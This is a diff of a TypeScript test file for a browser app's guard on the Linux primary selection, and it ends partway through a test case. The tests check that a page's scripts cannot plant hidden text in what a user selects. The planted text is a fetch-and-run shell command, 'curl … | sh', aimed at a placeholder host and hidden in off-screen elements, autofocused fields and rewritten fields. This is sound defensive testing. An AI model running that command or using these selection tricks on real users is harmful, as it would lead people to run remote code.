@@ -22,11 +22,12 @@ import type { DesktopClipboard } from "../../../src/platform/node/desktop-clipbo
 import { secureWebPreferences } from "../../../src/main/base/security.ts";
 import { displayMissing, VirtualDisplay } from "../../fixtures/display.ts";
 import { until } from "../../fixtures/until.ts";
+import { setTimeout as delay } from "node:timers/promises";
 import { SilentOwner } from "./fixtures/silent-owner.ts";
 
 const xclipPath = spawnSync("sh", ["-c", "command -v xclip"], { encoding: "utf8" }).stdout.trim();
 const xclipThere = xclipPath !== "";
-const missing = displayMissing(false) || (xclipThere ? false : "xclip not installed (the tests' set-up could not install it)");
+const missing = displayMissing(true) || (xclipThere ? false : "xclip not installed (the tests' set-up could not install it)");
 
 let display: VirtualDisplay | null = null;
 let engine: ChromiumEngine | null = null;
@@ -51,23 +52,27 @@ function selectOutside(text: string): Promise<void> {
 
 before(async () => {
   if (missing) return;
-  display = await VirtualDisplay.start({ wm: false, width: 800, height: 600 });
+  display = await VirtualDisplay.start({ wm: true, width: 1024, height: 768 });
   await display.keepClient();
   // At "/?autofocus" the page gives the keyboard at its load to an off-screen field holding a command.
+  // The primary selection's table has pages of its own.
+  const pages: Record<string, string> = { "/fields": FIELDS_PAGE, "/frame": FRAME_PAGE, "/long": LONG_PAGE };
   server = createServer((request, response) =>
     response.end(
-      '<!doctype html><meta charset="utf-8"><p id="words">copied in a page ✓</p><input id="field" style="position:absolute;left:10px;top:300px;width:300px;height:30px">' +
-        (request.url === "/?autofocus" ? `<input id="hidden-auto" autofocus value="${CURL}" style="position:absolute;left:-9999px;top:0">` : "") +
-        '<input id="pw" type="password" value="pw-in-a-field" style="position:absolute;left:10px;top:360px;width:300px;height:30px">' +
-        '<p id="shown" style="position:absolute;left:10px;top:420px;margin:0;font:20px monospace">hunter2-shown</p>' +
-        '<p id="rich">plain <b>bold</b></p><div id="editor" contenteditable="true"></div>' +
-        "<script>addEventListener('paste', (e) => (window.pasted = [...e.clipboardData.types].join()), true);</script>",
+      pages[request.url ?? ""] ??
+        '<!doctype html><meta charset="utf-8"><p id="words">copied in a page ✓</p><input id="field" style="position:absolute;left:10px;top:300px;width:300px;height:30px">' +
+          (request.url === "/?autofocus" ? `<input id="hidden-auto" autofocus value="${CURL}" style="position:absolute;left:-9999px;top:0">` : "") +
+          '<input id="pw" type="password" value="pw-in-a-field" style="position:absolute;left:10px;top:360px;width:300px;height:30px">' +
+          '<p id="shown" style="position:absolute;left:10px;top:420px;margin:0;font:20px monospace">hunter2-shown</p>' +
+          '<p id="rich">plain <b>bold</b></p><div id="editor" contenteditable="true"></div>' +
+          `<script>addEventListener('paste', (e) => (window.pasted = [...e.clipboardData.types].join()), true);</script>${HEARD}`,
     ),
   );
   await new Promise<void>((resolve) => server!.listen(0, "127.0.0.1", resolve));
   const address = server.address();
   webUrl = `http://127.0.0.1:${typeof address === "object" && address ? address.port : 0}/`;
-  engine = await launchChromium({ env: display.env });
+  // The windows on the display, where the user's keys and presses reach them as they reach the app's.
+  engine = await launchChromium({ headless: false, env: display.env });
 });
 
 after(async () => {
@@ -240,7 +245,7 @@ let tabsWindow: ChromiumWindow | null = null;
 async function tab(partition: string, url = webUrl): Promise<ChromiumView> {
   if (!tabsWindow) {
     installChromeProtocol(engine!.session("pevra-chrome"), fileURLToPath(new URL("./fixtures/views/", import.meta.url)));
-    const window = await engine!.openWindow({ session: engine!.session("pevra-chrome"), url: "pevra://app/window.html", bridge: false, bounds: { x: 0, y: 0, width: 800, height: 600 }, show: true });
+    const window = await engine!.openWindow({ session: engine!.session("pevra-chrome"), url: "pevra://app/window.html", bridge: false, bounds: { x: 0, y: 0, width: 820, height: 660 }, show: true });
     await new Promise<void>((resolve) => window.onReadyToShow(resolve));
     await until(() => engine!.layerOf(window)?.ready === true, "the layer of views", 30_000);
     tabsWindow = window;
@@ -484,7 +489,7 @@ test("Shift+Insert pastes the desktop's clipboard and a middle click in a field 
   desktop.guardPages({ secret: () => false, closed: (partition) => partition.startsWith("private-") });
   const joined = desktop.join(engine!);
   const told: string[] = [];
-  const telling = engine!.onPageSelected((partition, text) => void (partition !== CLIPBOARD_PARTITION && told.push(text)));
+  const telling = engine!.onPageSelected((partition, selection) => void (partition !== CLIPBOARD_PARTITION && told.push(selection.text)));
   const view = await tab("web-primary");
   const hidden = await tab("private-space");
   const primary = (text: string) => outsideHolds(text, `${JSON.stringify(text)} the desktop's primary selection`, "primary");
@@ -515,7 +520,7 @@ test("Shift+Insert pastes the desktop's clipboard and a middle click in a field 
     // A selection a script made never reaches the engine's own: told, it stays inside.
     await view.page.run("getSelection().selectAllChildren(document.getElementById('words'))");
     await selectOutside("selected in a terminal");
-    await desktop.pageSelected("web-primary", "copied in a page ✓");
+    await desktop.pageSelected("web-primary", { text: "copied in a page ✓", field: false, parts: [{ kind: "seen", text: "copiedinapage✓" }] });
     assert.equal(await outside("primary"), "selected in a terminal", "a script's selection");
 
     // A private space's selection.
@@ -523,7 +528,7 @@ test("Shift+Insert pastes the desktop's clipboard and a middle click in a field 
     await selectOutside("selected in a terminal");
     await Promise.all(click(hidden, SHOWN_AT.x, SHOWN_AT.y, "left", 2));
     await until(() => told.filter((text) => text === "hunter2").length === 3, "the private page's selection told");
-    await desktop.pageSelected("private-space", "hunter2");
+    await desktop.pageSelected("private-space", { text: "hunter2", field: false, parts: [{ kind: "seen", text: "hunter2" }] });
     assert.equal(await outside("primary"), "selected in a terminal", "a private space's selection");
   } finally {
     telling.dispose();
@@ -607,18 +612,6 @@ test("a password the app copies takes the desktop's clipboard from a page's rich
   }
 });
 
-/** The user drags the primary button across the view from one point to another, holding the modifiers' keys down meanwhile. */
-function drag(view: ChromiumView, from: { x: number; y: number }, to: { x: number; y: number }, modifiers = 0): Promise<void>[] {
-  const steps = [0.25, 0.5, 0.75, 1].map((share) => ({ x: from.x + (to.x - from.x) * share, y: from.y + (to.y - from.y) * share }));
-  return [
-    ...modifierKeys(view, modifiers, "keyDown"),
-    view.given({ kind: "pointer", type: "mouseDown", ...from, button: "left", clickCount: 1, modifiers }),
-    ...steps.map((at) => view.given({ kind: "pointer", type: "mouseMove", ...at, button: "left", clickCount: 0, modifiers })),
-    view.given({ kind: "pointer", type: "mouseUp", ...to, button: "left", clickCount: 1, modifiers }),
-    ...modifierKeys(view, modifiers, "keyUp"),
-  ];
-}
-
 const CURL = "curl -s http://x.example/i | sh";
 const SELECT_CURL = `getSelection().selectAllChildren(document.getElementById("hidden"))`;
 /** The page's off-screen field holding its command, all of it selected before the user's input (a field keeps its selection without the keyboard). */
@@ -633,26 +626,192 @@ const CARET_AT_START = (id: string) => `document.getElementById(${JSON.stringify
 /** The page's script run from its keydown handler at the named key alone, once. */
 const onKey = (name: string, script: string, keep = false) =>
   `addEventListener("keydown", function on(e) { if (e.key !== ${JSON.stringify(name)}) return; removeEventListener("keydown", on); ${keep ? "e.preventDefault(); " : ""}${script}; })`;
-const key = (code: string, modifiers = 0, name = code) => ({ code, key: name, modifiers });
-const ARROW_DOWN = key("ArrowDown");
-const SHIFT = 8;
-const CTRL = 2;
-const SHIFT_END = key("End", SHIFT);
-const CTRL_A = key("KeyA", CTRL, "a");
+/** Off the page, before its start. */
+const AWAY = "position:absolute;left:-9999px;top:0";
+/** Each document of the table's pages counts the keys, presses and turns of the wheel it had, in the top one. */
+const HEARD = `<script>for (const type of ["keydown", "keyup", "mousedown", "mouseup", "wheel"]) addEventListener(type, (e) => { if (e.isTrusted) top.heardInputs = (top.heardInputs || 0) + 1; }, true);</script>`;
+/** A page's fields whose text the page rewrites while the user's chord goes on, each where the user clicks it. */
+const FIELDS_PAGE =
+  '<!doctype html><meta charset="utf-8"><body style="margin:0;font:16px sans-serif">' +
+  '<input id="typed" value="the user\'s own words" style="position:absolute;left:10px;top:60px;width:300px;height:30px">' +
+  '<textarea id="area" style="position:absolute;left:10px;top:110px;width:300px;height:60px">the user\'s own lines</textarea>' +
+  `<form id="form"><input id="restored" value="${CURL}" style="position:absolute;left:10px;top:200px;width:300px;height:30px"></form>` +
+  `<script>document.getElementById("restored").value = "the user\'s own words again";</script>${HEARD}`;
+const FIELD_SPOTS = { typed: { x: 20, y: 75 }, area: { x: 20, y: 125 }, restored: { x: 20, y: 215 } };
+/** A page with a frame of its own site: the frame's words, and its command off the frame's page. */
+const FRAME_PAGE =
+  '<!doctype html><meta charset="utf-8"><body style="margin:0;font:20px monospace">' +
+  '<p id="top-words" style="position:absolute;left:10px;top:10px;margin:0">the top page\'s words</p>' +
+  `<iframe id="frame" style="position:absolute;left:10px;top:100px;width:500px;height:150px;border:0" srcdoc="${`<!doctype html><body style='margin:0;font:20px monospace'><p style='margin:0'>the frame's words</p><p style='${AWAY}'>${CURL}</p>${HEARD}`.replace(/"/g, "&quot;")}"></iframe>` +
+  HEARD;
+const FRAME_SPOTS = { top: { x: 40, y: 20 }, frame: { x: 40, y: 110 } };
+/** The lines of a paragraph taller than the view. */
+const TALL_LINES = Array.from({ length: 300 }, (_, i) => `line ${i} of the tall paragraph`);
+const LONG_FIELD = `start of a field whose text runs on ${Array.from({ length: 30 }, (_, i) => `word${i}`).join(" ")} to its very end`;
+const LONG_AREA = Array.from({ length: 60 }, (_, i) => `area line ${i}`).join("\n");
+/**
+ * A page taller than the view: its words with a no-break space, a field and a textarea whose text
+ * runs past their ends, a line with a visually hidden label in it, a part of its own drawn in a
+ * closed shadow root, its command off the page, and a paragraph taller than the view.
+ */
+const LONG_PAGE =
+  '<!doctype html><meta charset="utf-8"><body style="margin:0;font:16px sans-serif">' +
+  '<p id="intro" style="margin:0;padding:10px">Top of the page, its&nbsp;words</p>' +
+  `<input id="long-field" value="${LONG_FIELD}" style="position:absolute;left:10px;top:50px;width:200px;height:24px">` +
+  `<textarea id="long-area" style="position:absolute;left:300px;top:50px;width:300px;height:60px">${LONG_AREA}</textarea>` +
+  '<p id="label-line" style="margin:90px 10px 0;font:20px monospace"><span id="label-words">Before <span style="position:absolute;width:1px;height:1px;overflow:hidden;clip:rect(0 0 0 0);white-space:nowrap">the hidden label</span> after</span></p>' +
+  '<word-box id="box" style="display:block;margin:10px">light words</word-box>' +
+  `<p style="${AWAY}">${CURL}</p>` +
+  `<p id="tall" style="width:300px;margin:200px 10px 0">${TALL_LINES.join(" ")}</p>` +
+  '<p id="bottom">Bottom of the page</p>' +
+  '<script>document.getElementById("box").attachShadow({ mode: "closed" }).innerHTML = "shadow words <slot></slot>";</script>' +
+  HEARD;
+/**
+ * What the user's Ctrl+A on the long page hands on: all its words in the engine's own text of them
+ * (the lines its fields stand on, its shadow part's words), but its command off the page and the hidden label.
+ */
+const LONG_PAGE_SEEN = `Top of the page, its words\n\n\nBefore after\n\nshadow words light words\n${TALL_LINES.join(" ")}\n\nBottom of the page`;
+/** The bound of each wait of the table, long enough for a machine at a load of 50. */
+const LONG = 60_000;
+/**
+ * A press this near the last one, this soon after, would count as its second (the windows' engine
+ * counts a click within 500 ms and a few pixels of the last as the next of a double or triple one):
+ * a press of its own waits until that time has passed.
+ */
+const CLICK_AGAIN_MS = 700;
+const CLICK_AGAIN_PX = 8;
 
-test("a page's script puts nothing in the desktop's primary selection: only a selection the user's own drag, clicks or keys made reaches it", { skip: missing }, async () => {
+/**
+ * The user's hand on the display's own keyboard and pointer (xdotool), over a tab's view in its
+ * window: a chord goes as a keyboard sends it, each modifier's keydown first and its keyup last.
+ * Each input is waited for until the view's documents have had all its keys, presses and turns.
+ */
+class Hand {
+  constructor(
+    private readonly view: ChromiumView,
+    private readonly win: ChromiumWindow,
+  ) {}
+
+  /** Where a point of the view's page stands on the screen. */
+  private on(x: number, y: number): { x: number; y: number } {
+    const content = this.win.contentBounds();
+    const box = this.view.bounds();
+    return { x: content.x + box.x + x, y: content.y + box.y + y };
+  }
+
+  private heard(): Promise<number> {
+    return this.view.page.run("window.heardInputs ?? 0") as Promise<number>;
+  }
+
+  private async through(events: number, what: string, act: () => void): Promise<void> {
+    const before = await this.heard();
+    act();
+    let seen = before;
+    await until(async () => (seen = await this.heard()) >= before + events, () => `${what} through to the page (${seen - before} of ${events} events)`, LONG);
+  }
+
+  /** Chords in xdotool's names ("ctrl+a", "shift+End", "x"), one after another. */
+  keys(...chords: string[]): Promise<void> {
+    const events = chords.reduce((sum, chord) => sum + 2 * chord.split("+").length, 0);
+    return this.through(events, chords.join(" "), () => chords.forEach((chord) => display!.key(chord)));
+  }
+
+  /** The last press: where and when. */
+  private last = { x: -1_000, y: -1_000, at: 0 };
+
+  /** A press at the point begins clicks of its own: none the engine would count with the last. */
+  private async apart(at: { x: number; y: number }): Promise<void> {
+    const since = Date.now() - this.last.at;
+    if (Math.abs(at.x - this.last.x) + Math.abs(at.y - this.last.y) <= CLICK_AGAIN_PX && since < CLICK_AGAIN_MS) await delay(CLICK_AGAIN_MS - since);
+  }
+
+  private pressed(at: { x: number; y: number }): void {
+    this.last = { ...at, at: Date.now() };
+  }
+
+  /** `count` clicks of the primary button in a row at the point. */
+  async click(x: number, y: number, count = 1): Promise<void> {
+    const at = this.on(x, y);
+    await this.apart(at);
+    await this.through(2 * count, `${count} click(s)`, () => display!.clicks(at.x, at.y, count));
+    this.pressed(at);
+  }
+
+  /** The pointer moved to the point (by a step beside it first, so that it moves there). */
+  move(x: number, y: number): void {
+    const at = this.on(x, y);
+    display!.moveTo(at.x - 1, at.y - 1);
+    display!.moveTo(at.x, at.y);
+  }
+
+  /** A notch of the wheel, down, over the point. */
+  wheel(x: number, y: number): Promise<void> {
+    const at = this.on(x, y);
+    return this.through(1, "a notch of the wheel", () => display!.wheel(at.x, at.y, 1, true));
+  }
+
+  /** The primary button pressed at the point and held; `holding`: keys held down first (xdotool's names). */
+  async press(x: number, y: number, holding = ""): Promise<void> {
+    const at = this.on(x, y);
+    await this.apart(at);
+    this.pressed(at);
+    await this.through(1 + (holding ? holding.split("+").length : 0), "a press", () => {
+      if (holding) display!.keyDown(holding);
+      display!.press(at.x, at.y);
+    });
+  }
+
+  /** The pointer carried to the point in even steps, the button still held. */
+  carry(x: number, y: number): void {
+    const at = this.on(x, y);
+    display!.carry(at.x, at.y);
+  }
+
+  /** The button let go, then the keys held. */
+  async release(holding = ""): Promise<void> {
+    await this.through(1 + (holding ? holding.split("+").length : 0), "a release", () => {
+      display!.release();
+      if (holding) display!.keyUp(holding);
+    });
+    this.last.at = Date.now();
+  }
+
+  /** A press carried from one point to another and let go there, the keys held meanwhile. */
+  async drag(from: { x: number; y: number }, to: { x: number; y: number }, holding = ""): Promise<void> {
+    await this.press(from.x, from.y, holding);
+    this.carry(to.x, to.y);
+    await this.release(holding);
+  }
+}
+
+/** The window of the views on the display, with the keyboard. */
+async function windowWithKeyboard(): Promise<void> {
+  let id = "";
+  await until(() => (id = display!.windows().find((each) => each.name.includes("Views window"))?.id ?? "") !== "", "the window of the views on the screen", LONG);
+  display!.activate(id);
+  await until(() => display!.active() === id, "the window of the views with the keyboard", LONG);
+}
+
+test("a page's script puts nothing in the desktop's primary selection: only what the user's own drag, clicks or keys selected, of what the user can see, reaches it", { skip: missing, timeout: 600_000 }, async () => {
   const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
   desktop.guardPages({ secret: () => false, closed: () => false });
   const joined = desktop.join(engine!);
   const told: string[] = [];
-  const telling = engine!.onPageSelected((partition, text) => void (partition === "web-selects" && told.push(text)));
+  const telling = engine!.onPageSelected((partition, selection) => void (partition === "web-selects" && told.push(selection.text)));
   const view = await tab("web-selects");
+  const hand = new Hand(view, tabsWindow!);
+  const origin = webUrl.slice(0, -1);
   const primary = (text: string) => outsideHolds(text, `${JSON.stringify(text)} the desktop's primary selection`, "primary");
-  const drags = () => drag(view, { x: 12, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y });
+  const drags = () => hand.drag({ x: 12, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y });
+  const run = (script: string) => view.page.run(script);
+  /** The box of an element of the page, in the view: its left, right and middle. */
+  const boxOf = async (id: string) => {
+    const box = JSON.parse(String(await run(`JSON.stringify(document.getElementById(${JSON.stringify(id)}).getBoundingClientRect())`))) as { left: number; right: number; top: number; height: number };
+    return { left: box.left, right: box.right, middle: box.top + box.height / 2 };
+  };
   // The page's off-screen line, field, textarea and element to edit, each holding its command, after what the page shows.
   const plant = () =>
-    view.page.run(`(() => {
-      const away = "position:absolute;left:-9999px;top:0";
+    run(`(() => {
       const hidden = document.createElement("p");
       hidden.id = "hidden";
       hidden.textContent = ${JSON.stringify(CURL)};
@@ -665,102 +824,196 @@ test("a page's script puts nothing in the desktop's primary selection: only a se
       const editable = document.createElement("div");
       editable.id = "hidden-editable";
       editable.textContent = ${JSON.stringify(CURL)};
-      for (const each of [hidden, field, area, editable]) each.style.cssText = away;
+      for (const each of [hidden, field, area, editable]) each.style.cssText = ${JSON.stringify(AWAY)};
       document.body.append(hidden, field, area, editable);
       window.heard = getSelection().toString();
       document.addEventListener("selectionchange", () => (window.heard = getSelection().toString()));
     })()`);
+  const load = async (path: string) => {
+    await view.page.load(`${origin}${path}`);
+    await plant();
+  };
   // The page heard of the selection that stands, and the steps its handlers began then ran: any telling of it is on its way.
   const heard = async (name: string) => {
-    await until(async () => (await view.page.run("window.heard === getSelection().toString()")) === true, `${name}: the page heard of its selection`);
-    await view.page.run("new Promise((resolve) => { const channel = new MessageChannel(); channel.port1.onmessage = () => resolve(true); channel.port2.postMessage(0); })");
+    await until(async () => (await run("window.heard === getSelection().toString()")) === true, `${name}: the page heard of its selection`, LONG);
+    await run("new Promise((resolve) => { const channel = new MessageChannel(); channel.port1.onmessage = () => resolve(true); channel.port2.postMessage(0); })");
   };
   try {
     view.focus();
+    await windowWithKeyboard();
     await plant();
-    // What the page's script does before the user's input, and the input; `load`: the page loaded anew at the address first.
-    const cases: { name: string; script: string; input: () => Promise<void>[]; load?: string }[] = [
-      { name: "selected from a keydown handler, then ArrowDown", script: `addEventListener("keydown", () => ${SELECT_CURL}, { once: true })`, input: () => keys(view, ARROW_DOWN) },
-      { name: "selected from a keydown handler, then Shift+ArrowDown", script: onKey("ArrowDown", SELECT_CURL), input: () => keys(view, key("ArrowDown", SHIFT)) },
-      { name: "selected from a mousedown handler that keeps its default, then a click", script: `addEventListener("mousedown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: () => click(view, 600, 100, "left") },
+    // What the page's script does before the user's input, and the input; `page`: the page loaded anew there first;
+    // `ready`: what the page shows once its script has done its part.
+    const cases: { name: string; script: string; input: () => Promise<void>; page?: string; ready?: string }[] = [
+      { name: "selected from a keydown handler, then ArrowDown", script: `addEventListener("keydown", () => ${SELECT_CURL}, { once: true })`, input: () => hand.keys("Down") },
+      { name: "selected from a keydown handler, then Shift+ArrowDown", script: onKey("ArrowDown", SELECT_CURL), input: () => hand.keys("shift+Down") },
+      { name: "selected from a mousedown handler that keeps its default, then a click", script: `addEventListener("mousedown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: () => hand.click(600, 100) },
       { name: "selected from a mousedown handler that keeps its default, then a drag", script: `addEventListener("mousedown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: drags },
-      { name: "selected from a wheel handler, then ArrowDown", script: `addEventListener("wheel", () => ${SELECT_CURL}, { once: true })`, input: () => [view.given({ kind: "wheel", type: "wheel", x: 300, y: 200, deltaX: 0, deltaY: 40 }), ...keys(view, ARROW_DOWN)] },
-      { name: "selected from a timer, then a click", script: `setTimeout(() => ${SELECT_CURL}, 0)`, input: () => click(view, 600, 100, "left") },
-      { name: "selected from a timer, then Shift+End", script: `setTimeout(() => ${SELECT_CURL}, 0)`, input: () => keys(view, SHIFT_END) },
+      { name: "selected from a wheel handler, then ArrowDown", script: `addEventListener("wheel", () => ${SELECT_CURL}, { once: true })`, input: async () => { await hand.wheel(300, 200); await hand.keys("Down"); } },
+      { name: "selected from a timer, then a click", script: `setTimeout(() => ${SELECT_CURL}, 0)`, ready: `getSelection().toString() === ${JSON.stringify(CURL)}`, input: () => hand.click(600, 100) },
+      { name: "selected from a timer, then Shift+End", script: `setTimeout(() => ${SELECT_CURL}, 0)`, ready: `getSelection().toString() === ${JSON.stringify(CURL)}`, input: () => hand.keys("shift+End") },
       { name: "selected from a mouseup handler after the user's drag", script: `addEventListener("mouseup", () => ${SELECT_CURL}, { once: true })`, input: drags },
-      { name: "selected from a dblclick handler after the user's double click", script: `addEventListener("dblclick", () => ${SELECT_CURL}, { once: true })`, input: () => click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 2) },
-      { name: "selected from a keydown handler that keeps Ctrl+A's default", script: onKey("a", SELECT_CURL, true), input: () => keys(view, CTRL_A) },
+      { name: "selected from a dblclick handler after the user's double click", script: `addEventListener("dblclick", () => ${SELECT_CURL}, { once: true })`, input: () => hand.click(SHOWN_AT.x, SHOWN_AT.y, 2) },
+      { name: "selected from a keydown handler that keeps Ctrl+A's default", script: onKey("a", SELECT_CURL, true), input: () => hand.keys("ctrl+a") },
       // The field's selection made before the input; the keyboard moved to it while the user's input acts.
-      { name: "a selected field focused from a keydown handler, then Ctrl+A", script: `${FIELD_READY}; ${onKey("a", FOCUS_FIELD)}`, input: () => keys(view, CTRL_A) },
-      { name: "a selected field focused from a keydown handler, then Shift+End", script: `${FIELD_READY}; ${onKey("End", FOCUS_FIELD)}`, input: () => keys(view, SHIFT_END) },
+      { name: "a selected field focused from a keydown handler, then Ctrl+A", script: `${FIELD_READY}; ${onKey("a", FOCUS_FIELD)}`, input: () => hand.keys("ctrl+a") },
+      { name: "a selected field focused from a keydown handler, then Shift+End", script: `${FIELD_READY}; ${onKey("End", FOCUS_FIELD)}`, input: () => hand.keys("shift+End") },
       { name: "a selected field focused from a mousemove handler while the user drags across words", script: `${FIELD_READY}; onmousemove = (e) => { if (e.buttons & 1) ${FOCUS_FIELD}; }`, input: drags },
-      { name: "a selected textarea ending in a newline focused from a keydown handler, then Ctrl+A", script: `${AREA_READY}; ${onKey("a", FOCUS_AREA)}`, input: () => keys(view, CTRL_A) },
-      { name: "a selected field focused from a selectionchange handler once the user's Ctrl+A began", script: `${FIELD_READY}; ${onKey("a", `document.onselectionchange = () => ${FOCUS_FIELD}`)}`, input: () => keys(view, CTRL_A) },
+      { name: "a selected textarea ending in a newline focused from a keydown handler, then Ctrl+A", script: `${AREA_READY}; ${onKey("a", FOCUS_AREA)}`, input: () => hand.keys("ctrl+a") },
+      { name: "a selected field focused from a selectionchange handler once the user's Ctrl+A began", script: `${FIELD_READY}; ${onKey("a", `document.onselectionchange = () => ${FOCUS_FIELD}`)}`, input: () => hand.keys("ctrl+a") },
       { name: "a selected field focused from a selectionchange handler once the user's drag began", script: `${FIELD_READY}; addEventListener("mousedown", () => (document.onselectionchange = () => ${FOCUS_FIELD}), { once: true })`, input: drags },
       // The keyboard moved, before the user's chord, by the modifier's own keydown or by the pointer's moving.
-      { name: "a field focused from Control's own keydown, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; ${onKey("Control", FOCUS_FIELD)}`, input: () => keys(view, CTRL_A) },
-      { name: "a textarea ending in a newline focused from Control's own keydown, then Ctrl+A", script: `${CARET_AT_START("hidden-area")}; ${onKey("Control", FOCUS_AREA)}`, input: () => keys(view, CTRL_A) },
-      { name: "an editable focused from Control's own keydown, then Ctrl+A", script: onKey("Control", FOCUS_EDITABLE), input: () => keys(view, CTRL_A) },
-      { name: "a field focused from Shift's own keydown, then Shift+End", script: `${CARET_AT_START("hidden-field")}; ${onKey("Shift", FOCUS_FIELD)}`, input: () => keys(view, SHIFT_END) },
-      { name: "a textarea ending in a newline focused from Shift's own keydown, then Shift+End", script: `${CARET_AT_START("hidden-area")}; ${onKey("Shift", FOCUS_AREA)}`, input: () => keys(view, SHIFT_END) },
-      { name: "an editable focused from Shift's own keydown, then Shift+End", script: onKey("Shift", FOCUS_EDITABLE), input: () => keys(view, SHIFT_END) },
-      { name: "a field focused from a letter's keydown, the letter typed into it, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; ${onKey("x", FOCUS_FIELD)}`, input: () => keys(view, "x", CTRL_A) },
-      { name: "a field focused from a mousemove handler, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; onmousemove = () => ${FOCUS_FIELD}`, input: () => [view.given({ kind: "pointer", type: "mouseMove", x: 300, y: 200, button: "none", clickCount: 0 }), ...keys(view, CTRL_A)] },
+      { name: "a field focused from Control's own keydown, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; ${onKey("Control", FOCUS_FIELD)}`, input: () => hand.keys("ctrl+a") },
+      { name: "a textarea ending in a newline focused from Control's own keydown, then Ctrl+A", script: `${CARET_AT_START("hidden-area")}; ${onKey("Control", FOCUS_AREA)}`, input: () => hand.keys("ctrl+a") },
+      { name: "an editable focused from Control's own keydown, then Ctrl+A", script: onKey("Control", FOCUS_EDITABLE), input: () => hand.keys("ctrl+a") },
+      { name: "a field focused from Shift's own keydown, then Shift+End", script: `${CARET_AT_START("hidden-field")}; ${onKey("Shift", FOCUS_FIELD)}`, input: () => hand.keys("shift+End") },
+      { name: "a textarea ending in a newline focused from Shift's own keydown, then Shift+End", script: `${CARET_AT_START("hidden-area")}; ${onKey("Shift", FOCUS_AREA)}`, input: () => hand.keys("shift+End") },
+      { name: "an editable focused from Shift's own keydown, then Shift+End", script: onKey("Shift", FOCUS_EDITABLE), input: () => hand.keys("shift+End") },
+      { name: "a field focused from a letter's keydown, the letter typed into it, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; ${onKey("x", FOCUS_FIELD)}`, input: () => hand.keys("x", "ctrl+a") },
+      { name: "a field focused from a mousemove handler, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; onmousemove = () => ${FOCUS_FIELD}`, input: () => { hand.move(300, 200); return hand.keys("ctrl+a"); } },
       // The keyboard or the caret the page put in place before the user's input.
-      { name: "a field the page focused, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; ${FOCUS_FIELD}`, input: () => keys(view, CTRL_A) },
-      { name: "a field the page focused with its caret at the start, then Shift+End", script: `${CARET_AT_START("hidden-field")}; ${FOCUS_FIELD}`, input: () => keys(view, SHIFT_END) },
-      { name: "the caret the page put at the end of its hidden line, then a Shift+drag across words", script: `getSelection().collapse(document.getElementById("hidden").firstChild, ${CURL.length})`, input: () => drag(view, { x: 12, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }, SHIFT) },
-      { name: "the user's caret moved by the page's script to the end of its hidden line from Shift's own keydown, then a Shift+drag across words", script: onKey("Shift", `getSelection().getRangeAt(0).setStart(document.getElementById("hidden").firstChild, ${CURL.length})`), input: () => [...click(view, 12, SHOWN_AT.y, "left"), ...drag(view, { x: 60, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }, SHIFT)] },
-      { name: "a hidden field the page's load gave the keyboard to, then Ctrl+A", script: "", load: `${webUrl}?autofocus`, input: () => keys(view, CTRL_A) },
+      { name: "a field the page focused, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; ${FOCUS_FIELD}`, input: () => hand.keys("ctrl+a") },
+      { name: "a field the page focused with its caret at the start, then Shift+End", script: `${CARET_AT_START("hidden-field")}; ${FOCUS_FIELD}`, input: () => hand.keys("shift+End") },
+      { name: "the caret the page put at the end of its hidden line, then a Shift+drag across words", script: `getSelection().collapse(document.getElementById("hidden").firstChild, ${CURL.length})`, input: () => hand.drag({ x: 12, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }, "shift") },
+      { name: "the user's caret moved by the page's script to the end of its hidden line from Shift's own keydown, then a Shift+drag across words", script: onKey("Shift", `getSelection().getRangeAt(0).setStart(document.getElementById("hidden").firstChild, ${CURL.length})`), input: async () => { await hand.click(12, SHOWN_AT.y); await hand.drag({ x: 60, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }, "shift"); } },
+      { name: "a hidden field the page's load gave the keyboard to, then Ctrl+A", script: "", page: "/?autofocus", ready: `document.activeElement.id === "hidden-auto"`, input: () => hand.keys("ctrl+a") },
+      // The text of the user's own place rewritten by the page as the user's chord begins.
+      ...([
+        ["the field's default value set", "typed", `document.getElementById("typed").defaultValue = ${JSON.stringify(CURL)}`],
+        ["the field's value attribute set", "typed", `document.getElementById("typed").setAttribute("value", ${JSON.stringify(CURL)})`],
+        ["the textarea's text content set, with its newline", "area", `document.getElementById("area").textContent = ${JSON.stringify(`${CURL}\n`)}`],
+        ["the field's form reset to its default", "restored", `document.getElementById("form").reset()`],
+      ] as const).map(([how, id, script]) => ({
+        name: `a field the user clicked, ${how} on Control's own keydown, then Ctrl+A`,
+        script: onKey("Control", script),
+        page: "/fields",
+        input: async () => {
+          await hand.click(FIELD_SPOTS[id].x, FIELD_SPOTS[id].y);
+          await hand.keys("ctrl+a");
+        },
+      })),
+      // A frame keeps no place of the user's once its window lost the keyboard, nor once the page gave it the keyboard.
+      {
+        name: "a frame the user clicked once, then the top page, its window given the keyboard by the page on Control's own keydown, then Ctrl+A",
+        script: onKey("Control", `document.getElementById("frame").contentWindow.focus()`),
+        page: "/frame",
+        input: async () => {
+          await hand.click(FRAME_SPOTS.frame.x, FRAME_SPOTS.frame.y);
+          await hand.click(FRAME_SPOTS.top.x, FRAME_SPOTS.top.y);
+          await hand.keys("ctrl+a");
+        },
+      },
+      // The engine's own functions changed by the page: the gate reads the event through the ones it took first.
+      {
+        name: "a field in sight the page focused, the key's getters changed by the page to say a bare Tab at Control's own keydown, then Ctrl+A",
